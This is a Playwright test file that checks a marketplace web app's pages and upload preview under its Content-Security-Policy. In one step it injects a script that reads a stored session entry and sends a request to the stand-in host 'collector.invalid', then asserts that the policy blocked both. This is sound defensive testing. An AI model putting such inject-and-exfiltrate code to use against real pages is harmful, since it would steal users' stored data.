import { describe, it } from 'node:test'
import assert from 'node:assert/strict'
import { mkdtempSync } from 'node:fs'
import { tmpdir } from 'node:os'
import { join } from 'node:path'
import sharp from 'sharp'
import type { Page } from 'playwright-core'
import { phone, signIn, useServiceAndBrowser } from './support'

const shared = useServiceAndBrowser()

const front = (page: Page, path: string) => page.locator(`.page--front[data-page="${path}"]`)

/** Every policy violation the page reports, from its own event and from the console, collected
 * across navigations and reloads. */
async function watchViolations(page: Page) {
  // Returned while still empty; the listeners below go on adding to it, so the caller reads it
  // later.
  const seen: string[] = []
  // Both this function and the init script are put into each new document before its own scripts
  // run, so reloads stay watched.
  await page.exposeFunction('__cspViolation', (text: string) => seen.push(text))
  await page.addInitScript(() => {
    document.addEventListener('securitypolicyviolation', (event) => {
      const report = (window as unknown as { __cspViolation: (text: string) => void }).__cspViolation
      // The directive comes first because the last checks of the test match on how an entry
      // begins.
      report(
        `${event.effectiveDirective} blocked ${event.blockedURI || '(inline)'} ` +
          `at ${event.sourceFile}:${event.lineNumber} ${event.sample}`,
      )
    })
  })
  // One violation can arrive both here and by the event, so the number of entries is not the
  // number of violations.
  page.on('console', (message) => {
    if (/content security policy/i.test(message.text())) seen.push(`console: ${message.text()}`)
  })
  return seen
}

/** Waits until the pictures of the front screen have loaded (or failed, which a policy causes). */
const picturesSettled = (page: Page) =>
  page.waitForFunction(() =>
    [...document.querySelectorAll<HTMLImageElement>('.page--front img')].every((img) => img.complete),
  )

describe('the app under its own Content-Security-Policy', () => {
  it('draws the login, the market, a category, search results and the region pop-up with no violation', async () => {
    const { context, page } = await phone(shared.browser)
    const violations = await watchViolations(page)

    const response = await page.goto(`${shared.service.url}/h5/`)
    const policy = response!.headers()['content-security-policy'] ?? ''
    assert.match(policy, /script-src 'self'(;|$)/)
    assert.match(policy, /style-src 'self' 'sha256-/)
    assert.doesNotMatch(policy, /unsafe/)

    await signIn(page, shared.service.url)
    const market = front(page, 'pages/index/index')
    await market.locator('.goods-card').nth(9).waitFor()
    await picturesSettled(page)
    const drawn = await market
      .locator('.home__slide, .market__cate-icon, .goods-card__image')
      .evaluateAll((imgs) => (imgs as HTMLImageElement[]).every((img) => img.naturalWidth > 0))
    assert.ok(drawn, 'every picture of the market is drawn')

    await market.locator('.market__cate').first().click()
    await front(page, 'pages/goodsList/goodsList').locator('.goods-card').first().waitFor()
    await picturesSettled(page)
    await page.goBack()
    await market.waitFor()

    const word = (await market.locator('.goods-card__name').first().textContent())!.slice(0, 2)
    await market.getByPlaceholder('请输入您所搜索的商品').fill(word)
    await market.getByText('搜索', { exact: true }).click()
    await front(page, 'pages/searchList/searchList').locator('.goods-card').first().waitFor()
    await picturesSettled(page)

    // The market's region pop-up, with a level loaded from the service.
    await page.goBack()
    await market.locator('.search-box__region').click()
    const regions = page.locator('.region-pop')
    await regions.getByText('广东省', { exact: true }).click()
    await regions.getByText('深圳市', { exact: true }).waitFor()
    await page.waitForTimeout(300)

    // The worker fetches and keeps the built files under the same policy; a start under its
    // control is drawn from what it kept.
    await page.waitForFunction(() => navigator.serviceWorker.controller !== null, null, { timeout: 15000 })
    await page.goto(`${shared.service.url}/h5/`)
    await market.locator('.goods-card').first().waitFor()
    await picturesSettled(page)
    await page.waitForTimeout(300)
    assert.equal(violations.length, 0, violations.join('\n'))

    // What the policy is for: a script slipped into the page runs nothing and sends nothing.
    const stolen = await page.evaluate(async () => {
      const script = document.createElement('script')
      script.textContent = 'window.__stolen = localStorage.getItem("trokadi:info")'
      document.body.append(script)
      const sent = await fetch('https://collector.invalid/?t=1').then(
        () => true,
        () => false,
      )
      return { ran: '__stolen' in window, sent }
    })
    await page.waitForTimeout(200)
    assert.deepEqual(stolen, { ran: false, sent: false })
    assert.ok(
      violations.some((v) => v.startsWith('script-src')),
      `the inline script is reported: ${violations}`,
    )
    assert.ok(
      violations.some((v) => v.startsWith('connect-src')),
      `the request is reported: ${violations}`,
    )
    await context.close()
  })

  it('shows the preview of a picture chosen on the posting screen with no violation', async () => {
    const { context, page } = await phone(shared.browser)
    const violations = await watchViolations(page)
    const file = join(mkdtempSync(join(tmpdir(), 'trokadi-csp-')), 'photo.jpg')
    await sharp({ create: { width: 160, height: 120, channels: 3, background: '#3a7bfd' } })
      .jpeg()
      .toFile(file)
    await signIn(page, shared.service.url)
    await page.goto(`${shared.service.url}/h5/#/pages/addGoods/addGoods`)
    const form = front(page, 'pages/addGoods/addGoods')
    await form.getByPlaceholder('请输入物品名称').waitFor()
    const slot = form.locator('.add-goods__main')
    await slot.locator('input[type="file"]').setInputFiles(file)
    await slot.locator('.van-uploader__preview-image img[src*="/uploads/"]').waitFor()
    await page.waitForTimeout(300)
    assert.equal(violations.length, 0, violations.join('\n'))
    await context.close()
  })
})
